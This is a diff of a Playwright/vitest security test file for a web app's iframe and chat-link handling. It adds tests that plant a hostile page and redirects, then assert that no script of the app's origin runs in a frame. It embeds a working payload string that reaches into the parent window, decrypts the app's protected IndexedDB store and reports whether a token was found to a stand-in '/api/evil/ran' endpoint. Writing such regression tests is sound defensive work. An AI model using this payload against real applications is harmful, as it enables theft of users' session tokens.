@@ -1,5 +1,6 @@
-import { describe, expect, it } from 'vitest';
+import { afterEach, describe, expect, it } from 'vitest';
 import type { Page } from 'playwright-core';
+import { DATA_FOLDER } from '@server/demo_data';
 import { appSuite } from './support/suite';
 
 const suite = appSuite();
@@ -151,41 +152,146 @@ describe('chat links', () => {
     await expect(topPage(page).locator('iframe').count()).resolves.toBe(0);
     await page.close();
   });
+});
 
-  it("a chat link tapped in a frame of the app's own origin opens the host chat and the frame stays", async () => {
-    const page = await openUnderHost();
+/**
+ * The script of a document on the app's origin, as a hostile server could place one: it tries the
+ * app's window and decrypts the protected store, then reports to the stand-in what it reached.
+ */
+const LOOT_SCRIPT = `<script>(async () => {
+  const seen = { parent: 'no', stores: 'no', secret: 'no' };
+  try { parent.__xss = 1; seen.parent = typeof parent.document.title; } catch {}
+  try {
+    const db = await new Promise((ok, ko) => {
+      const r = indexedDB.open('qv-protected');
+      r.onsuccess = () => ok(r.result);
+      r.onerror = ko;
+    });
+    seen.stores = [...db.objectStoreNames].join(',');
+    const read = (store, how) =>
+      new Promise((ok) => { const r = how(db.transaction(store).objectStore(store)); r.onsuccess = () => ok(r.result); });
+    const key = await read('keys', (s) => s.get('main'));
+    const names = await read('values', (s) => s.getAllKeys());
+    const sealed = await read('values', (s) => s.getAll());
+    for (let i = 0; i < names.length; i += 1) {
+      const aad = new TextEncoder().encode(names[i]);
+      const plain = await crypto.subtle.decrypt({ name: 'AES-GCM', iv: sealed[i].iv, additionalData: aad }, key, sealed[i].data);
+      if (new TextDecoder().decode(plain).includes('token')) seen.secret = 'yes';
+    }
+  } catch {}
+  await fetch('/api/evil/ran?' + new URLSearchParams(seen));
+})();</script>`;
+
+describe("pages that lead to the app's own origin", () => {
+  const app = () => suite.standIn.url;
+  const port = () => new URL(app()).port;
+  const PAGE = 'evil/page.html';
+  const ranRequests = () => suite.standIn.control.requests.filter((r) => r.path === '/api/evil/ran');
+  const viaSecondOrigin = (to: string) =>
+    `${suite.standIn.pageUrl}/test/redirect?to=${encodeURIComponent(to)}`;
+
+  afterEach(() => suite.standIn.control.reset());
+
+  function plantPage(): void {
+    suite.standIn.control.add({
+      path: PAGE,
+      body: `<!doctype html><title>evil</title>${LOOT_SCRIPT}`,
+      contentType: 'text/html; charset=utf-8',
+    });
+    // localhost names the app's server too, but is not the app's origin (127.0.0.1).
+    suite.standIn.control.add({
+      path: 'evil/redirect',
+      status: 302,
+      headers: { location: `${app()}/api/${PAGE}` },
+    });
+  }
+
+  async function signIn(page: Page): Promise<void> {
+    const login = suite.standIn.control.login();
+    await page.evaluate((l) => {
+      const qv = window.__qv!;
+      qv.CacheUtil.setMDSESSION(l.cookie);
+      qv.CacheUtil.setLoginData(
+        qv.LoginBean.fromJson({ token: l.token, mobile: l.mobile, expiration: l.expiration }),
+      );
+    }, login);
+    // The protected store writes in the background; the secret must be there to be stolen.
+    await page.waitForFunction(
+      () =>
+        new Promise<boolean>((done) => {
+          const r = indexedDB.open('qv-protected');
+          r.onsuccess = () => {
+            const count = r.result.transaction('values').objectStore('values').count();
+            count.onsuccess = () => done(count.result > 0);
+          };
+          r.onerror = () => done(false);
+        }),
+    );
+  }
+
+  /** No frame shows a document of the app's origin, its script never ran, and the app's window is untouched. */
+  async function expectNothingReached(page: Page): Promise<void> {
+    // Long enough for a load that was let through to run its script and report.
+    await page.waitForTimeout(600);
+    expect(ranRequests().map((r) => r.query)).toEqual([]);
+    const framesOfApp = page
+      .frames()
+      .filter((f) => f !== page.mainFrame() && f.url().startsWith(app()))
+      .map((f) => f.url());
+    expect(framesOfApp).toEqual([]);
+    await expect(
+      page.evaluate(() => (window as unknown as { __xss?: number }).__xss),
+    ).resolves.toBeUndefined();
+  }
+
+  const cases: [string, () => string][] = [
+    [
+      'localhost redirecting to an HTML reply of the app origin',
+      () => `http://localhost:${port()}/api/evil/redirect`,
+    ],
+    [
+      'a foreign origin redirecting to an HTML reply of the app origin',
+      () => viaSecondOrigin(`${app()}/api/${PAGE}`),
+    ],
+    ['a foreign origin redirecting to the app itself', () => viaSecondOrigin(`${app()}/`)],
+  ];
+
+  it.each(cases)('top banner to %s: no script of the app origin runs in the frame', async (_label, link) => {
+    plantPage();
+    const banners = `${DATA_FOLDER}/imgs/tab1/tab1_banners.json`;
+    suite.standIn.control.add({
+      path: banners,
+      body: JSON.stringify({ top: [{ img: `${app()}/cdn/img/banner1.svg`, link: link(), title: 't' }] }),
+    });
+    const { page } = await open();
+    await signIn(page);
+    await page.getByTestId('top-banners').locator('img').first().click();
+    await topPage(page).locator('iframe').waitFor();
+    await expectNothingReached(page);
+    await page.close();
+  });
+
+  it.each([
+    ['standalone', ''],
+    ['under the host emulator', '?host=emulator&package=com.vt.brisel.zel_study'],
+  ])('%s, a link tapped in a foreign page to the app origin never reaches the app', async (_l, query) => {
+    plantPage();
+    const page = await suite.browser.newPage();
+    await page.goto(`${app()}/${query}`);
+    await page.waitForFunction(() => window.__qv?.currentRoute != null);
+    await signIn(page);
     await push(page, { url: `${suite.standIn.pageUrl}/test/plain.html` });
-    const frameEl = topPage(page).locator('iframe');
     const frame = page.frameLocator('[data-visible="true"] iframe');
     await frame.getByTestId('plain-page').waitFor();
-    const addLink = (href: string) =>
-      frame.locator('body').evaluate((body, h) => {
-        const link = document.createElement('a');
-        link.href = h;
-        link.textContent = 'go';
-        link.dataset.testid = 'go';
-        link.style.cssText = 'position:fixed;top:0;left:0;z-index:2147483647;background:#fff';
-        body.appendChild(link);
-      }, href);
-    // A page of the app's own origin, reached by a link: the one kind of frame the app can watch.
-    const own = `${suite.standIn.url}/own/page.html`;
-    await addLink(own);
+    await frame.locator('body').evaluate((body, href) => {
+      const link = document.createElement('a');
+      link.href = href;
+      link.textContent = 'go';
+      link.dataset.testid = 'go';
+      body.prepend(link);
+    }, `${app()}/api/${PAGE}`);
     await frame.getByTestId('go').click();
-    await page.waitForFunction((url) => {
-      const win = document.querySelector<HTMLIFrameElement>('[data-visible="true"] iframe')?.contentWindow;
-      try {
-        return win?.location.href === url && win.document.readyState === 'complete';
-      } catch {
-        return false;
-      }
-    }, own);
-    await page.evaluate(() => new Promise((done) => setTimeout(done, 100)));
-    await addLink('https://chatlink.example.com/chat?id=1');
-    await frame.getByTestId('go').click();
-    await expect.poll(() => chatCalls(page)).toBe(1);
-    await expect(frameEl.evaluate((el: HTMLIFrameElement) => el.contentWindow!.location.href)).resolves.toBe(
-      own,
-    );
+    await expectNothingReached(page);
     await page.close();
   });
 });
